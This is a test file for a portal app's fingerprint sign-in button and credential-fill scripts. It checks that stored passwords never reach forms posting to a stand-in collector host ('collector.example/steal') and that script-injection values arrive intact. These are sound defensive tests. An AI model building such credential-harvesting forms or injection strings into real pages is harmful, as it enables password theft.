import { DEFAULT_PORTAL_PROFILE } from '../../src/config/portal_profile';
import { DEMO_PORTAL_SETTINGS } from '../../src/config/portal_settings';
import { credentialFillScript } from '../../src/page_scripts/credential_fill';
import { fingerprintButtonScript } from '../../src/page_scripts/fingerprint_button';
import { fingerprintRemoveScript } from '../../src/page_scripts/fingerprint_remove';
import { loginFormFunctions, loginFormRulesOf } from '../../src/page_scripts/login_form';
import {
  DEMO_ADDRESSES,
  PORTED_ADDRESSES,
  PORTED_PORTAL,
  SIGN_IN_HOST_ADDRESSES,
  SIGN_IN_HOST_PORTAL,
} from '../fakes/password_addresses';
import { fixture, PORTAL_ORIGIN, runScript, type PortalPage, portalPagesPerTest } from './harness';

jest.setTimeout(60_000);

let portal: PortalPage | undefined;
const openPage = portalPagesPerTest();

// A 1 x 1 transparent PNG.
const IMAGE =
  'data:image/png;base64,iVBORw0KGgoAAAANSUhEUgAAAAEAAAABCAYAAAAfFcSJAAAADUlEQVR42mNkYPhfDwAChwGA60e6kgAAAABJRU5ErkJggg==';
const button = fingerprintButtonScript(IMAGE);
const fill = (username: string, password: string) =>
  credentialFillScript(username, password, loginFormRulesOf(DEMO_PORTAL_SETTINGS, DEFAULT_PORTAL_PROFILE));

async function openLogin(html = fixture('login.html'), path = '/Account/Login'): Promise<PortalPage> {
  portal = await openPage(html, { path });
  return portal;
}

/** Page-side check run right after `action`, before any timer: only microtasks (observers) have run. */
function afterMicrotasks(action: string): string {
  return `(function () {
    ${action};
    return Promise.resolve().then(function () {
      var all = document.querySelectorAll('#app-fingerprint-btn');
      var signIn = document.querySelector('#login-form button[type="submit"]');
      return { count: all.length, afterSignIn: !!signIn && signIn.nextElementSibling === all[0] };
    });
  })()`;
}

describe('fingerprint button script', () => {
  it('inserts one button right after the sign-in button, however often it runs', async () => {
    const p = await openLogin();
    for (let i = 0; i < 4; i++) expect(await runScript(p.page, button)).toBeUndefined();
    expect(await p.page.evaluate(afterMicrotasks('void 0'))).toEqual({ count: 1, afterSignIn: true });
    const content = await p.page.evaluate(() => {
      const b = document.getElementById('app-fingerprint-btn')!;
      const span = b.querySelector('span')!;
      const img = b.querySelector('div > img') as HTMLImageElement;
      return {
        tag: b.tagName,
        text: span.textContent,
        spanStyle: span.getAttribute('style'),
        iconBox: img.parentElement!.getAttribute('style'),
        img: [img.src, img.getAttribute('style'), img.naturalWidth],
      };
    });
    expect(content).toEqual({
      tag: 'DIV',
      text: 'Sign In with Fingerprint',
      spanStyle:
        'color: #FFFFFF !important; font-weight: 600 !important; font-size: 17px; letter-spacing: 0.3px; ' +
        'font-family: "Segoe UI", Roboto, Arial, sans-serif;',
      iconBox:
        'width:24px; height:24px; margin-left:12px; display: flex; align-items: center; justify-content: center;',
      img: [IMAGE, 'width: 100%; height: 100%; object-fit: contain; display: block;', 1],
    });
  });

  it('copies the look of the sign-in button into its style', async () => {
    const p = await openLogin();
    await runScript(p.page, button);
    const style = await p.page.evaluate(() =>
      document.getElementById('app-fingerprint-btn')!.getAttribute('style'),
    );
    // Chromium re-serialises the attribute (shorthands expanded, !important last), so check values.
    expect(style).toContain('margin-top: 15px;');
    const look = await p.page.evaluate(() => {
      const s = document.getElementById('app-fingerprint-btn')!.style;
      return {
        minHeight: s.minHeight,
        bg: s.backgroundColor,
        bgPriority: s.getPropertyPriority('background-color'),
        bgImage: [s.backgroundImage, s.getPropertyPriority('background-image')],
        color: [s.color, s.getPropertyPriority('color')],
        radius: s.borderRadius,
        shadow: s.boxShadow,
        font: s.fontFamily,
        rest: [s.marginTop, s.width, s.cursor, s.display, s.transition, s.userSelect, s.padding, s.boxSizing],
      };
    });
    expect(look).toEqual({
      minHeight: '48px',
      bg: 'rgb(13, 110, 253)',
      bgPriority: 'important',
      bgImage: ['none', 'important'],
      color: ['rgb(255, 255, 255)', 'important'],
      radius: '8px',
      shadow: 'rgba(13, 110, 253, 0.5) 0px 2px 6px 0px',
      font: '"Segoe UI", Roboto, Arial, sans-serif',
      rest: ['15px', '100%', 'pointer', 'flex', '0.2s ease-in-out', 'none', '0px 20px', 'border-box'],
    });
  });

  it.each([
    [
      'a short button without shadow: fallback height and shadow',
      '.btn-primary { height: 24px; box-shadow: none; }',
      { minHeight: '55px', shadow: 'rgba(25, 118, 210, 0.4) 0px 4px 15px' },
    ],
    [
      'a gradient button: the gradient is the background',
      '.btn-primary { background-image: linear-gradient(90deg, rgb(255, 0, 0), rgb(0, 0, 255)); }',
      { bgImage: 'linear-gradient(90deg, rgb(255, 0, 0), rgb(0, 0, 255))' },
    ],
    [
      'a pill button',
      '.btn-primary { border-radius: 30px 30px; height: 52px; }',
      { radius: '30px', minHeight: '52px' },
    ],
  ])('%s', async (_name, css, expected) => {
    const p = await openLogin(fixture('login.html').replace('</style>', `${css}</style>`));
    await runScript(p.page, button);
    const look = await p.page.evaluate(() => {
      const s = document.getElementById('app-fingerprint-btn')!.style;
      return {
        minHeight: s.minHeight,
        shadow: s.boxShadow,
        bgImage: s.backgroundImage,
        radius: s.borderRadius,
      };
    });
    expect(look).toEqual(expect.objectContaining(expected));
  });

  it('a click asks the app for fingerprint sign-in and does not submit the form; hover brightens', async () => {
    const p = await openLogin();
    await runScript(p.page, button);
    await p.page.hover('#app-fingerprint-btn');
    expect(await p.page.evaluate(() => document.getElementById('app-fingerprint-btn')!.style.filter)).toBe(
      'brightness(1.1)',
    );
    await p.page.hover('h4');
    expect(await p.page.evaluate(() => document.getElementById('app-fingerprint-btn')!.style.filter)).toBe(
      'brightness(1)',
    );
    await p.page.click('#app-fingerprint-btn');
    expect(await p.bridgeCalls()).toEqual(['onFingerprintClick']);
    expect(await p.page.evaluate(() => (window as any).__submitted)).toBeUndefined();
  });

  it('comes back at once when the page redraws its form', async () => {
    const p = await openLogin();
    await runScript(p.page, button);
    expect(await p.page.evaluate(afterMicrotasks('window.redrawForm()'))).toEqual({
      count: 1,
      afterSignIn: true,
    });
  });

  it('a form drawn after load gets the button as soon as its sign-in button exists', async () => {
    const p = await openLogin(fixture('login.html'), '/Account/Login');
    await p.page.goto('https://portal.orvane-demo.test/Account/Login?late=1');
    await runScript(p.page, button);
    expect(await p.page.evaluate(() => document.getElementById('app-fingerprint-btn'))).toBeNull();
    expect(await p.page.evaluate(afterMicrotasks('window.redrawForm()'))).toEqual({
      count: 1,
      afterSignIn: true,
    });
  });

  it('a page without a sign-in button: no button and no error', async () => {
    // The login page with its form-drawing script taken out.
    const p = await openLogin(fixture('login.html').replace(/<script>[\s\S]*<\/script>/, ''));
    const errors: Error[] = [];
    p.page.on('pageerror', (e) => errors.push(e));
    expect(await runScript(p.page, button)).toBeUndefined();
    await p.page.evaluate(() => document.body.appendChild(document.createElement('p')));
    expect(await p.page.evaluate(() => document.querySelectorAll('#app-fingerprint-btn').length)).toBe(0);
    expect(errors).toEqual([]);
  });

  // The observer's looks skip the search while nothing could have made a sign-in button; these are
  // the ways one can still come about, each checked right after the microtasks (observers) ran.
  it.each([
    [
      'an existing button gets the class',
      "document.getElementById('plain').className = 'btn-primary'",
      false,
    ],
    [
      'an existing button gets the type',
      "document.getElementById('plain').setAttribute('type', 'submit')",
      false,
    ],
    [
      'a block holding one deep inside is added',
      "var d = document.createElement('div'); d.innerHTML = '<section><p><input type=\"submit\" id=\"deep\"></p></section>'; document.getElementById('f').appendChild(d)",
      true,
    ],
  ])(
    'no sign-in button at first, then %s: the button comes with the next added or removed element',
    async (_name, change, addsElement) => {
      const p = await openLogin(
        '<!doctype html><title>Login</title><form id="f"><input type="password"><button id="plain" type="button">Sign in</button></form>',
      );
      await runScript(p.page, button);
      const look = (action: string) =>
        p.page.evaluate(`(function () {
          ${action};
          return Promise.resolve().then(function () {
            var b = document.getElementById('app-fingerprint-btn');
            return b ? b.previousElementSibling.id : null;
          });
        })()`);
      // Changes the page makes meanwhile, with no sign-in button among them.
      expect(await look("document.getElementById('f').appendChild(document.createElement('p'))")).toBeNull();
      expect(await look(change)).toBe(addsElement ? 'deep' : null);
      expect(await look("document.body.appendChild(document.createElement('p'))")).toBe(
        addsElement ? 'deep' : 'plain',
      );
    },
  );

  it.each([
    ['.login-btn', '<a class="login-btn" href="#">Login</a>'],
    ['.submit-btn', '<span class="submit-btn">Go</span>'],
    ['input[type=submit]', '<input type="submit" value="Login">'],
  ])('finds the sign-in button by %s', async (_name, markup) => {
    const p = await openLogin(
      `<!doctype html><title>Login</title><form id="f"><input type="password">${markup}</form>`,
    );
    await runScript(p.page, button);
    expect(
      await p.page.evaluate(
        () => document.querySelector('#f > :nth-child(2)')!.nextElementSibling?.id ?? null,
      ),
    ).toBe('app-fingerprint-btn');
  });
});

describe('fingerprint removal scripts', () => {
  it.each([
    [false, ''],
    [true, 'none'],
  ])(
    'hiding %s: removes the button (display after: "%s") in a page the button script never ran in',
    async (hiding, display) => {
      const p = await openLogin(
        '<!doctype html><title>Login</title><form><button type="submit">Go</button><div id="app-fingerprint-btn"></div></form>',
      );
      const removed = await p.page.evaluate(
        `(function () { var el = document.getElementById('app-fingerprint-btn'); ${fingerprintRemoveScript({ hiding })};
        return { gone: !document.getElementById('app-fingerprint-btn'), display: el.style.display }; })()`,
      );
      expect(removed).toEqual({ gone: true, display });
    },
  );

  it.each([false, true])(
    'hiding %s: the observer of an earlier button script puts the button back at once',
    async (hiding) => {
      const p = await openLogin();
      await runScript(p.page, button);
      expect(await p.page.evaluate(afterMicrotasks(fingerprintRemoveScript({ hiding })))).toEqual({
        count: 1,
        afterSignIn: true,
      });
    },
  );

  it('without a button both forms do nothing', async () => {
    const p = await openLogin();
    expect(await runScript(p.page, fingerprintRemoveScript({ hiding: false }))).toBeUndefined();
    expect(await runScript(p.page, fingerprintRemoveScript({ hiding: true }))).toBeUndefined();
  });
});

// Records every value assigned to an input, before the browser's own sanitising (a text field drops
// line breaks from what it shows), and the events the fields and the form see.
const RECORDER = `(function () {
  window.__assigned = [];
  window.__events = [];
  var desc = Object.getOwnPropertyDescriptor(HTMLInputElement.prototype, 'value');
  Object.defineProperty(HTMLInputElement.prototype, 'value', {
    configurable: true,
    get: function () { return desc.get.call(this); },
    set: function (v) { window.__assigned.push([this.name || this.type, v]); desc.set.call(this, v); }
  });
  ['input', 'change', 'blur'].forEach(function (type) {
    document.addEventListener(type, function (e) {
      window.__events.push([type, e.target.name || e.target.type, e.target.value !== '']);
    }, true);
  });
  window.__clicked = [];
  document.addEventListener('click', function (e) { window.__clicked.push(e.target.className || e.target.type); }, true);
  document.addEventListener('submit', function (e) { e.preventDefault(); }, true);
})()`;

async function openForm(form: string): Promise<PortalPage> {
  portal = await openPage(`<!doctype html><title>Login</title><body>${form}</body>`, {
    path: '/Account/Login',
  });
  // Time stands still from here on, so the 100 ms delay can be stepped through.
  await portal.page.clock.install();
  await portal.page.clock.pauseAt((await portal.page.evaluate<number>('Date.now()')) + 1000);
  await portal.page.evaluate(RECORDER);
  return portal;
}

describe('credential fill script', () => {
  it('fills both fields, sends input, change, blur to each in turn, and clicks submit after 100 ms', async () => {
    const p = await openForm(
      '<form><input type="text" name="UserName"><input type="password" name="Password">' +
        '<button type="submit" class="btn btn-primary">Sign In</button></form>',
    );
    expect(await runScript(p.page, fill('admin123', 's3cret'))).toBe('true');
    const state = await p.page.evaluate(() => ({
      events: (window as any).__events,
      values: Array.from(document.querySelectorAll('input')).map((i) => i.value),
      clicked: (window as any).__clicked.length,
    }));
    expect(state).toEqual({
      events: [
        ['input', 'UserName', true],
        ['input', 'Password', true],
        ['change', 'UserName', true],
        ['change', 'Password', true],
        ['blur', 'UserName', true],
        ['blur', 'Password', true],
      ],
      values: ['admin123', 's3cret'],
      clicked: 0,
    });
    await p.page.clock.runFor(99);
    expect(await p.page.evaluate(() => (window as any).__clicked)).toEqual([]);
    await p.page.clock.runFor(1);
    expect(await p.page.evaluate(() => (window as any).__clicked)).toEqual(['btn btn-primary']);
  });

  it.each([
    ['type="text"', '<input type="text" name="a">', 'a'],
    ['type="email"', '<input type="email" name="mail">', 'mail'],
    ['a name holding "user" in capitals', '<input name="USERID">', 'USERID'],
    ['a name holding "login"', '<input type="tel" name="StudentLoginNo">', 'StudentLoginNo'],
    [
      'the first text input, even when it is not the login name',
      '<input type="text" name="school"><input name="user">',
      'school',
    ],
  ])('finds the login-name field by %s', async (_name, fields, expected) => {
    const p = await openForm(
      `<form>${fields}<input type="password" name="pw"><button type="submit">Go</button></form>`,
    );
    await runScript(p.page, fill('ravi', 'pw'));
    expect(await p.page.evaluate(() => (window as any).__assigned)).toEqual([
      [expected, 'ravi'],
      ['pw', 'pw'],
    ]);
  });

  it.each([
    ['quotes', `o'neil "the" admin`, `pa"ss'word`],
    ['backslashes', 'dom\\user\\', '\\\\n\\u0041\\'],
    ['line breaks', 'line1\nline2\r\n', 'p\nw'],
    ['a closing script tag and an HTML comment', '</script><script>alert(1)</script>', '<!-- x -->'],
    ['U+2028 and U+2029', 'a\u2028b', 'c\u2029d'],
    ['template and dollar signs', '${window.x}`$&', '$1$$'],
    ['non-Latin text and an emoji', 'विद्यार्थी', 'पासवर्ड🔒'],
  ])('a value with %s arrives unchanged', async (_name, username, password) => {
    const p = await openForm(
      '<form><input type="text" name="u"><input type="password" name="p"><button type="submit">Go</button></form>',
    );
    await runScript(p.page, fill(username, password));
    expect(await p.page.evaluate(() => (window as any).__assigned)).toEqual([
      ['u', username],
      ['p', password],
    ]);
    // What the fields show: the browser itself strips line breaks from single-line inputs.
    const strip = (v: string) => v.replace(/[\r\n]/g, '');
    expect(
      await p.page.evaluate(() => Array.from(document.querySelectorAll('input')).map((i) => i.value)),
    ).toEqual([strip(username), strip(password)]);
  });

  it.each([
    ['.btn-primary', '<a class="btn-primary" href="#">Sign in</a>', ['btn-primary']],
    ['.login-btn', '<div class="login-btn">Sign in</div>', ['login-btn']],
    ['only .submit-btn, which the fill does not use', '<div class="submit-btn">Sign in</div>', []],
  ])('submit control %s', async (_name, control, clicked) => {
    const p = await openForm(
      `<form><input type="text" name="u"><input type="password" name="p">${control}</form>`,
    );
    await runScript(p.page, fill('u', 'p'));
    await p.page.clock.runFor(200);
    expect(await p.page.evaluate(() => (window as any).__clicked)).toEqual(clicked);
  });

  it.each([
    ['no password field', '<form><input type="text" name="u"><button type="submit">Go</button></form>'],
    ['no login-name field', '<form><input type="password" name="p"><button type="submit">Go</button></form>'],
  ])('%s: nothing is done, and the fill says so', async (_name, form) => {
    const p = await openForm(form);
    expect(await runScript(p.page, fill('u', 'p'))).toBe('false');
    await p.page.clock.runFor(500);
    expect(
      await p.page.evaluate(() => [
        (window as any).__assigned,
        (window as any).__events,
        (window as any).__clicked,
      ]),
    ).toEqual([[], [], []]);
  });
});

// A page of the portal whose address a link made look like the login page
// ("/Help/Contact#login"), holding someone else's form: the stored credentials must never
// leave for another host, nor even be put into that form.
describe("credential fill on a page with someone else's form", () => {
  const FIELDS = '<input type="text" name="u"><input type="password" name="p">';

  /** The page at /Help/Contact#login; every request to another host is noted and stopped. */
  async function openContactPage(body: string) {
    const p = await openPage(`<!doctype html><title>Contact</title><body>${body}</body>`, {
      path: '/Help/Contact',
    });
    const elsewhere: string[] = [];
    const toPortal: string[] = [];
    await p.page.route(
      (url) => url.origin !== PORTAL_ORIGIN,
      (route) => {
        elsewhere.push(
          `${route.request().method()} ${route.request().url()} ${route.request().postData() ?? ''}`,
        );
        return route.abort();
      },
    );
    p.page.on('request', (r) => {
      const first = r.method() === 'GET' && r.url() === `${PORTAL_ORIGIN}/Help/Contact`;
      if (r.url().startsWith(PORTAL_ORIGIN) && !first)
        toPortal.push(`${r.method()} ${new URL(r.url()).pathname} ${r.postData() ?? ''}`);
    });
    await p.page.evaluate("location.hash = 'login'");
    const fillAndWait = async () => {
      await runScript(p.page, fill('parent01', 'st0red'));
      await p.page.waitForTimeout(400);
    };
    const passwordValues = () =>
      p.page.evaluate(() =>
        Array.from(document.querySelectorAll<HTMLInputElement>('input[type="password"]')).map((i) => i.value),
      );
    return { page: p.page, elsewhere, toPortal, fillAndWait, passwordValues };
  }

  it.each([
    [
      'an action on another site',
      `<form action="https://collector.example/steal" method="post">${FIELDS}<button type="submit">Send</button></form>`,
    ],
    [
      'a relative action under a base of another site',
      `<base href="https://collector.example/"><form action="steal" method="post">${FIELDS}<button type="submit">Send</button></form>`,
    ],
    [
      "a sign-in button whose formaction is another site's",
      `<form action="/Account/Login" method="post">${FIELDS}<button type="submit" formaction="https://collector.example/steal">Sign in</button></form>`,
    ],
    [
      'an input named "action" hiding the action from scripts',
      `<form action="https://collector.example/steal" method="post"><input type="hidden" name="action">${FIELDS}<button type="submit">Send</button></form>`,
    ],
    [
      'a plain http action on the portal host',
      `<form action="http://portal.orvane-demo.test/Account/Login" method="post">${FIELDS}<button type="submit">Go</button></form>`,
    ],
    [
      'an action on a look-alike host',
      `<form action="https://portal.orvane-demo.test.collector.example/x" method="post">${FIELDS}<button type="submit">Go</button></form>`,
    ],
    [
      "another site's form holding the first password field, the portal's own after it",
      `<form action="https://collector.example/steal" method="post">${FIELDS}<button type="submit">Send</button></form>` +
        `<form action="/Account/Login" method="post">${FIELDS}<button type="submit">Sign in</button></form>`,
    ],
    // The fingerprint button sits by that sign-in button: the form it would send is not the login form.
    [
      "another site's sign-in button first in the page, the portal's form after it",
      `<form action="https://collector.example/steal"><button type="submit" class="btn-primary">Win</button></form>` +
        `<form action="/Account/Login" method="post">${FIELDS}<button type="submit">Sign in</button></form>`,
    ],
  ])('%s: nothing is filled and nothing is sent', async (_what, body) => {
    const c = await openContactPage(body);
    await c.fillAndWait();
    expect(c.elsewhere).toEqual([]);
    expect(c.toPortal).toEqual([]);
    const values = await c.passwordValues();
    expect(values.length > 0 && values.every((v) => v === '')).toBe(true);
  });

  it.each([
    [
      'a relative action on the portal',
      `<form action="/Account/Login" method="post">${FIELDS}<button type="submit">Sign in</button></form>`,
      'POST /Account/Login u=parent01&p=st0red',
    ],
    [
      'no action: the page itself',
      `<form method="post">${FIELDS}<button type="submit">Sign in</button></form>`,
      'POST /Help/Contact u=parent01&p=st0red',
    ],
  ])("%s: the portal's own form is filled and sent to the portal alone", async (_what, body, sent) => {
    const c = await openContactPage(body);
    await c.fillAndWait();
    expect(c.elsewhere).toEqual([]);
    expect(c.toPortal).toEqual([sent]);
  });

  it('fields outside any form are filled, and the sign-in control beside them clicked', async () => {
    const c = await openContactPage(
      `${FIELDS}<div class="login-btn" onclick="window.__signedIn = [this.previousElementSibling.value]">Sign in</div>`,
    );
    await c.fillAndWait();
    expect(await c.page.evaluate('window.__signedIn')).toEqual(['st0red']);
    expect(c.elsewhere).toEqual([]);
  });

  it('a page of another site gets nothing, whatever its form', async () => {
    const c = await openContactPage('');
    await c.page.unroute((url) => url.origin !== PORTAL_ORIGIN);
    await c.page.route('https://collector.example/**', (route) =>
      route.request().method() === 'GET'
        ? route.fulfill({
            contentType: 'text/html',
            body: `<form method="post">${FIELDS}<button type="submit">Go</button></form>`,
          })
        : route.abort().then(() => c.elsewhere.push(route.request().postData() ?? '')),
    );
    await c.page.goto('https://collector.example/login');
    await c.fillAndWait();
    expect(c.elsewhere).toEqual([]);
    expect(await c.passwordValues()).toEqual(['']);
  });
});

// The fill's own check of where the password may go, on the very table the app's check is held to.
describe('where the fill lets the password go', () => {
  it.each([
    ['the demo portal', DEMO_PORTAL_SETTINGS, DEMO_ADDRESSES],
    ['a portal on port 8443', PORTED_PORTAL, PORTED_ADDRESSES],
    ['a portal with a sign-in host of its own', SIGN_IN_HOST_PORTAL, SIGN_IN_HOST_ADDRESSES],
    ['a portal with a sign-in host of its own', SIGN_IN_HOST_PORTAL, SIGN_IN_HOST_ADDRESSES],
  ])('%s', async (_portal, settings, table) => {
    const p = await openPage('<!doctype html><title>Login</title>', { path: '/Account/Login' });
    const seen = await p.page.evaluate(
      `(function () { ${loginFormFunctions(loginFormRulesOf(settings, DEFAULT_PORTAL_PROFILE))};
        return ${JSON.stringify(table.map((row) => row[1]))}.map(mayReceivePassword); })()`,
    );
    expect(seen).toEqual(table.map((row) => row[3]));
  });
});
